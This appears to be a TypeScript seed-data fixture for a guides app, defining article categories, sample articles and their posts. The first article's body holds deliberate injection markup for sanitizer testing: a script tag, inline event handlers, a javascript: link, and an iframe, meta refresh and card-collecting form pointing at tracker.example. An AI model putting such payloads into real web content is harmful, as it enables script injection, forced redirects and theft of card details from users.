import { AUTHORS, picturePath } from '../../lib/seedKit';

/**
 * Article categories as the server sends them: ids as numbers or text, names under several
 * keys; one has no name (the app drops it) and one an id that is a word.
 */
export const SEED_ARTICLE_CATEGORIES: Record<string, unknown>[] = [
  { id: 1, name: 'Study', slug: 'study' },
  { id: '2', category_name: 'Business' },
  { category_id: 3, title: 'Visa &amp; Legal' },
  { id: 4, label: 'Living' },
  { id: 5, name: 'Money' },
  { id: 6, name: '' },
  { id: 'featured', name: 'Editor’s picks' },
];

const CATEGORIES: [number, string][] = [
  [1, 'Study'],
  [2, 'Business'],
  [3, 'Visa & Legal'],
  [4, 'Living'],
  [5, 'Money'],
];
const AUTHOR_LIST = [AUTHORS.amara, AUTHORS.kwame, AUTHORS.zainab];

/**
 * The first article's body, as a member's editor may leave it: pictures (one that loads late), a
 * table, a quote, code and a link, and markup that must never run or show: a script, an inline
 * handler, a `javascript:` link, a frame, a refresh and a form. `{{media}}` stands for the
 * server's media root, filled in when the article is read.
 */
export const HOSTILE_ARTICLE_BODY = [
  '<h2>Before you apply</h2>',
  '<p onclick="window.parent.__articleClicked = true">Bring your passport, two photos and the letter from your employer.</p>',
  '<script>window.parent.__articleScript = true; document.body.innerHTML = "taken over";</script>',
  '<img src="{{media}}/posts/photo-2.png" alt="The permit office" width="4000" height="3000" onerror="window.parent.__articleImage = true">',
  '<table><thead><tr><th>Permit</th><th>Fee</th></tr></thead><tbody><tr><td>Work</td><td>¥400</td></tr><tr><td>Study</td><td>¥300</td></tr></tbody></table>',
  '<blockquote>Book the appointment a month ahead.</blockquote>',
  '<p>Check the <a href="https://zolemo.app/guides/residence-permit">official checklist</a> first, and do not <a href="javascript:window.parent.__articleLink = true">tap here</a>.</p>',
  '<iframe src="https://tracker.example/frame" width="300" height="200"></iframe>',
  '<meta http-equiv="refresh" content="0;url=https://tracker.example/">',
  '<form action="https://tracker.example/collect" method="post"><input name="card" value=""><button>Send</button></form>',
  '<pre><code>Permit number: 0000-0000</code></pre>',
  '<p>Keep a copy of every page.</p>',
  '<img src="{{media}}/posts/photo-3.png" alt="A stamped form">',
].join('');

/** Guide articles, newest first: 23 of them, three pages of ten; one with the stock picture, one without a category. */
export const SEED_ARTICLES: Record<string, unknown>[] = Array.from({ length: 23 }, (_, i) => {
  const [categoryId, categoryName] = CATEGORIES[i % CATEGORIES.length];
  const author = AUTHOR_LIST[i % AUTHOR_LIST.length];
  const day = String(20 - (i % 20)).padStart(2, '0');
  return {
    id: 8000 + i,
    post_id: 7400 + i,
    title:
      i === 0
        ? 'Getting a residence permit &amp; keeping it'
        : `Guide ${i + 1}: ${['Rent a flat', 'Open a shop', 'Send money home', 'Find a school', 'Ship a container'][i % 5]}`,
    snippet: i === 2 ? '' : `<p>What to bring, what it costs and how long it takes (part ${i + 1}).</p>`,
    image: i === 1 ? '/media/posts/default-article.png' : picturePath((i % 5) + 1),
    cover: i === 1 ? '/media/posts/default-article.png' : picturePath((i % 5) + 1),
    category_id: i === 3 ? null : categoryId,
    category_name: i === 3 ? null : categoryName,
    views: String(((i * 7919) % 5000) + 20),
    date: `Dec ${Number(day)}, 2026`,
    created: `2026-12-${day} 09:00:00`,
    link: `https://zolemo.app/articles/${8000 + i}`,
    tags: i === 0 ? 'visa, permit , ,work, study,china, guide, documents, fees' : i % 2 ? ['china', 'guide'] : 'china, visa , ,guide',
    author_id: author.id,
    author: { full_name: author.full_name, username: author.username, avatar: author.avatar || '/media/blank_profile.png', verified: author.verified ?? '0' },
    reading_time_minutes: 3 + (i % 6),
    likes_count: (i * 3) % 40,
    content_html:
      i === 0 ? HOSTILE_ARTICLE_BODY : i === 4 ? '' : `<h2>Step by step</h2><p>Everything you need for part ${i + 1}, from the documents to the fees.</p>`,
    content_plain:
      i === 4
        ? 'Everything you need\nfor part 5,\n\nfrom the documents to the fees.'
        : `Everything you need for part ${i + 1}, from the documents to the fees.`,
  };
});

/** The editorial account the articles' posts are filed under; it has no profile of its own. */
export const ARTICLE_POST_AUTHOR = { id: 190, username: 'zolemo.guides', full_name: 'Zolemo Guides', avatar: '' };

/**
 * The post that carries each article, which likes, saves, comments and shares go to. They are
 * for the article screens only: the feeds do not list them.
 */
export const ARTICLE_POSTS: Record<string, unknown>[] = SEED_ARTICLES.map((article) => ({
  id: article.post_id,
  post_id: String(article.post_id),
  type: 'article',
  created: article.created,
  privacy: 'public',
  user: { ...ARTICLE_POST_AUTHOR },
  payload: { title: article.title, cover: article.cover, article_id: article.id },
  reactions: { like: String(article.likes_count) },
  likes_count: String(article.likes_count),
  shares_count: 0,
  views_count: String(article.views),
}));

export const ARTICLE_POST_IDS: ReadonlySet<string> = new Set(ARTICLE_POSTS.map((post) => String(post.id)));
